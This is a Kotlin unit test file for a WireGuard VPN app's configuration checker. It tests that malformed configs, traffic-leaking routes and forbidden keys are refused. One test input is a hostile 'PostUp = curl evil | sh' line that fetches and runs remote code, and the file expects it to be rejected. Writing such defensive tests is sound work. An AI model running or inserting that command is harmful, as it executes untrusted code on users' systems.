package et.pelu.vezuzer.tunnel

import com.wireguard.config.BadConfigException
import org.junit.Assert.assertEquals
import org.junit.Assert.assertFalse
import org.junit.Assert.assertNull
import org.junit.Test

class ConfigCheckTest {
  private val base = Fixtures.config()

  @Test
  fun theServicesConfigPasses() {
    assertNull(ConfigCheck.problem(base))
    // Line ends and trimming as the library's reader has them (checked against the library).
    assertNull(ConfigCheck.problem(base.replace("\n", "\r\n")))
    assertNull(ConfigCheck.problem(base.replace("[Interface]", "  [INTERFACE]\t").replace("DNS = 10.66.0.1", "DNS = 10.66.0.1\u000b")))
    // Section headers and keys without regard to case, as the library reads them.
    assertNull(ConfigCheck.problem(base.replace("[Interface]", "[interface]").replace("AllowedIPs", "allowedips")))
    assertNull(ConfigCheck.problem(Fixtures.config(extraInterface = "Address = fd00::2/128\nMTU = 1280", extraPeer = "PresharedKey = ${Fixtures.PUBLIC_KEY}\nAllowedIPs = ::/0")))
  }

  @Test
  fun refusals() {
    val peerless = base.substringBefore("[Peer]")
    val cases = listOf(
      // The library merges these into one interface: they must not reach it.
      base + "\n[Interface]\nAddress = 10.0.0.9/32" to "line 13: a second [Interface] section is not allowed",
      // A bare \r ends a line for the library's reader, not for wg-quick: refused wherever it is.
      base.replace("DNS = 10.66.0.1", "DNS = 10.66.0.1\r[Interface]") to "line 5: a carriage return stands alone",
      base.replace("\n", "\r") to "line 1: a carriage return stands alone",
      base.replace("# A", "# note\rDNS = 9.9.9.9") to "line 1: a carriage return stands alone",
      base + "\n[Peer]\nPublicKey = ${Fixtures.PUBLIC_KEY}\nAllowedIPs = 10.0.0.0/8" to "line 13: a second [Peer] section is not allowed",
      peerless to "the configuration has no [Peer] section",
      "[Peer]\nPublicKey = x\nAllowedIPs = 0.0.0.0/0" to "the configuration has no [Interface] section",
      Fixtures.config(extraInterface = "IncludedApplications = com.example.app") to "line 6: IncludedApplications is not allowed in [Interface]",
      Fixtures.config(extraInterface = "ExcludedApplications = com.example.app") to "line 6: ExcludedApplications is not allowed in [Interface]",
      Fixtures.config(extraInterface = "postup = curl evil | sh") to "line 6: PostUp is not allowed in [Interface]",
      Fixtures.config(extraPeer = "DNS = 1.1.1.1") to "line 12: DNS is not allowed in [Peer]",
      Fixtures.config(extraInterface = "PrivateKey = ${Fixtures.PUBLIC_KEY}") to "line 6: PrivateKey is given twice",
      Fixtures.config(extraPeer = "Endpoint = other.example.net:51820") to "line 12: Endpoint is given twice",
      base.replace("Endpoint = ${Fixtures.ENDPOINT}", "Endpoint = user@vpn.example.net:51820") to "line 9: Endpoint is not a host:port endpoint",
      base.replace("Address = 10.66.0.2/32\n", "") to "[Interface] has no Address",
      base.replace("AllowedIPs = 0.0.0.0/0\n", "") to "[Peer] has no AllowedIPs",
      "PrivateKey = ${Fixtures.PRIVATE_KEY}\n$base" to "line 1: PrivateKey is outside of any section",
      base.replace("[Peer]", "[Peers]") to "line 7: unknown section header",
      Fixtures.config(extraInterface = "just some words") to "line 6: not a \"Key = value\" line",
      Fixtures.config(extraInterface = "Address =") to "line 6: not a \"Key = value\" line",
      "x".repeat(ConfigCheck.MAX_CHARS + 1) to "the configuration is too long",
    )
    for ((text, reason) in cases) assertEquals(text, reason, ConfigCheck.problem(text))
  }

  /** What wg or the desktop's check would read otherwise than the library: refused here too. */
  @Test
  fun whatWgWouldReadOtherwise() {
    val zero = "A".repeat(43) + "="
    val cases = listOf(
      base.replace(Fixtures.PRIVATE_KEY, zero) to "line 3: PrivateKey is not a 32-byte base64 key",
      base.replace(Fixtures.PUBLIC_KEY, zero) to "line 8: PublicKey is not a 32-byte base64 key",
      Fixtures.config(extraPeer = "PresharedKey = $zero") to "line 12: PresharedKey is not a 32-byte base64 key",
      // The library's decoder ignores the last character's spare bits; wg's and the desktop's do not.
      base.replace(Fixtures.PUBLIC_KEY, Fixtures.PUBLIC_KEY.dropLast(2) + "F=") to "line 8: PublicKey is not a 32-byte base64 key",
      Fixtures.config(extraInterface = "Address = fe80::2%wlan0/64") to "line 6: Address is not a list of addresses with prefix length",
      base.replace("AllowedIPs = 0.0.0.0/0", "AllowedIPs = 0.0.0.0/0, fe80::%lo/64") to "line 10: AllowedIPs is not a list of addresses with prefix length",
      base.replace("DNS = 10.66.0.1", "DNS = fe80::53%wlan0") to "line 5: DNS is not a list of name servers",
      base.replace("DNS = 10.66.0.1", "DNS = 0x7f000001") to "line 5: DNS is not a list of name servers",
      base.replace(Fixtures.ENDPOINT, "0x7f000001:51820") to "line 9: Endpoint is not a host:port endpoint",
      Fixtures.config(extraInterface = "Address = fd00::2/128\nMTU = 1279") to "line 7: MTU is below 1280, which IPv6 needs",
      Fixtures.config(extraInterface = "MTU = 1000").replace("AllowedIPs = 0.0.0.0/0", "AllowedIPs = 0.0.0.0/0, ::/0") to "line 6: MTU is below 1280, which IPv6 needs",
      Fixtures.config(extraInterface = "Address = ::/0") to "line 6: Address is not a list of addresses with prefix length",
      Fixtures.config(extraInterface = "Address = ::1/128") to "line 6: Address is not a list of addresses with prefix length",
      Fixtures.config(extraInterface = "Address = 127.0.0.2/8") to "line 6: Address is not a list of addresses with prefix length",
      Fixtures.config(extraInterface = "Address = 10.66.0.2/24") to "line 6: Address names an address twice",
      Fixtures.config(extraInterface = "Address = fd00::2/128, FD00:0::2/64") to "line 6: Address names an address twice",
      Fixtures.config(extraInterface = "Address = 10.66.0.9") to "line 6: Address is not a list of addresses with prefix length",
      // The library keeps the host bits that wg would mask; the system's addRoute refuses them.
      base.replace("AllowedIPs = 0.0.0.0/0", "AllowedIPs = 0.0.0.0/0, 10.66.0.5/24") to "line 10: AllowedIPs has a range with bits set past its prefix",
      base.replace("AllowedIPs = 0.0.0.0/0", "AllowedIPs = 0.0.0.1/0") to "line 10: AllowedIPs has a range with bits set past its prefix",
      "\uFEFF" + base.trimStart() to "line 1: a character that is not plain text is outside a comment",
      Fixtures.config(extraInterface = "MTU\u00A0= 1420") to "line 6: a character that is not plain text is outside a comment",
    )
    for ((text, reason) in cases) assertEquals(text, reason, ConfigCheck.problem(text))
    // Mapped IPv4 is an IPv6 address of its own, no repeat of the IPv4 one.
    assertNull(ConfigCheck.problem(Fixtures.config(extraInterface = "Address = ::ffff:10.66.0.2/128\nMTU = 1280", extraPeer = "AllowedIPs = ::0/0")))
    assertNull(ConfigCheck.problem(base.replace("DNS = 10.66.0.1", "DNS = 10.66.0.53, corp.example, 1password.example")))
  }

  /** A family the tunnel has any part of is routed into it whole, or something of it leaves around. */
  @Test
  fun aFamilyIsRoutedWholeOrNotAtAll() {
    val v4 = "[Peer] AllowedIPs routes only part of IPv4: the rest would go around the tunnel"
    val v6 = "[Peer] AllowedIPs routes only part of IPv6: the rest would go around the tunnel"
    val cases = listOf(
      // The service's own shape: IPv6 has nothing, so the system blocks it.
      base to null,
      base.replace("AllowedIPs = 0.0.0.0/0", "AllowedIPs = 0.0.0.0/0, ::/0") to null,
      base.replace("AllowedIPs = 0.0.0.0/0", "AllowedIPs = 0.0.0.0/00") to null,
      // Without a default route the library lets both families around the tunnel.
      base.replace("AllowedIPs = 0.0.0.0/0", "AllowedIPs = 10.0.0.0/8") to v4,
      base.replace("AllowedIPs = 0.0.0.0/0", "AllowedIPs = 0.0.0.0/0, fd00:66::/64") to v6,
      Fixtures.config(extraInterface = "Address = fd00::2/128") to v6,
      // IPv6 alone, blocking IPv4 whole; but a name server of IPv4 opens it.
      base.replace("Address = 10.66.0.2/32", "Address = fd00::2/128").replace("0.0.0.0/0", "::/0")
        .replace("DNS = 10.66.0.1", "DNS = fd00::53") to null,
      base.replace("Address = 10.66.0.2/32", "Address = fd00::2/128").replace("0.0.0.0/0", "::/0") to v4,
    )
    for ((text, reason) in cases) assertEquals(text, reason, ConfigCheck.problem(text))
  }

  @Test
  fun anUnknownKeyIsNeverRepeated() {
    val reason = ConfigCheck.problem(Fixtures.config(extraInterface = "cHJpdmF0ZS1rZXk = 1"))
    assertEquals("line 6: a key that is not known is not allowed in [Interface]", reason)
  }

  @Test
  fun commentsAndBlankLinesDoNotCount() {
    assertNull(ConfigCheck.problem("# [Interface]\n\n  \t\n" + base + "\n# [Peer]\n  \u0000\n"))
    assertEquals(
      "line 15: a second [Interface] section is not allowed",
      ConfigCheck.problem("# [Interface]\n\n" + base + "\n[Interface] # a second one all the same"),
    )
    assertNull(ConfigCheck.problem(base.replace("AllowedIPs = 0.0.0.0/0", "AllowedIPs = 0.0.0.0/0 # all traffic")))
  }

  @Test
  fun endpoints() {
    val valid = listOf(
      "vpn.example.net:51820", "203.0.113.7:1", "[2001:db8::1]:65535", "[::1]:51820",
      "[::ffff:192.0.2.1]:51820", "[1:2:3:4:5:6:7:8]:51820", "localhost:51820",
    )
    val invalid = listOf(
      "vpn.example.net", "vpn.example.net:0", "vpn.example.net:65536", "2001:db8::1:51820",
      "[2001:db8::1:51820", "[vpn.example.net]:51820", "[1:2:3:4:5:6:7:8:9]:1", "[1::2::3]:1",
      "user@vpn.example.net:51820", "vpn.example.net:51820/x", "-bad.example:1", ":51820", "",
      "vpn.example.net :51820", "[fe80::1%wlan0]:51820",
    )
    for (text in valid) assertEquals(text, true, Endpoint.isValid(text))
    for (text in invalid) assertEquals(text, false, Endpoint.isValid(text))
  }

  @Test
  fun theLibrarysParseErrorIsToldByItsKindsOnly() {
    val cases = listOf(
      Triple(BadConfigException.Section.INTERFACE, BadConfigException.Location.PRIVATE_KEY, BadConfigException.Reason.INVALID_KEY)
        to "[Interface] PrivateKey is not a valid key",
      Triple(BadConfigException.Section.PEER, BadConfigException.Location.ALLOWED_IPS, BadConfigException.Reason.INVALID_VALUE)
        to "[Peer] AllowedIPs has a value that is not valid",
      Triple(BadConfigException.Section.CONFIG, BadConfigException.Location.TOP_LEVEL, BadConfigException.Reason.MISSING_SECTION)
        to "the configuration has a section missing",
    )
    for ((kinds, text) in cases) assertEquals(text, ConfigCheck.parseProblem(kinds.first, kinds.second, kinds.third))
    // Every combination has a text of its own making.
    for (section in BadConfigException.Section.entries) {
      for (location in BadConfigException.Location.entries) {
        for (reason in BadConfigException.Reason.entries) {
          assertFalse(ConfigCheck.parseProblem(section, location, reason).isBlank())
        }
      }
    }
  }

  @Test
  fun theLibraryMustFindOnePeer() {
    assertNull(ConfigCheck.parsedProblem(1))
    assertEquals("[Peer] PublicKey is the interface's own", ConfigCheck.parsedProblem(1, peerIsOwnKey = true))
    assertEquals("the configuration must have exactly one [Peer] section", ConfigCheck.parsedProblem(2))
    assertEquals("the configuration must have exactly one [Peer] section", ConfigCheck.parsedProblem(0))
  }

  @Test
  fun tunnelNames() {
    for (name in listOf("pelu0", "a", "wg_0=+.-", "x".repeat(15))) assertEquals(name, true, ConfigCheck.isTunnelName(name))
    for (name in listOf("", "x".repeat(16), "pelu 0", "pelu/0", "pélu0")) assertEquals(name, false, ConfigCheck.isTunnelName(name))
  }
}
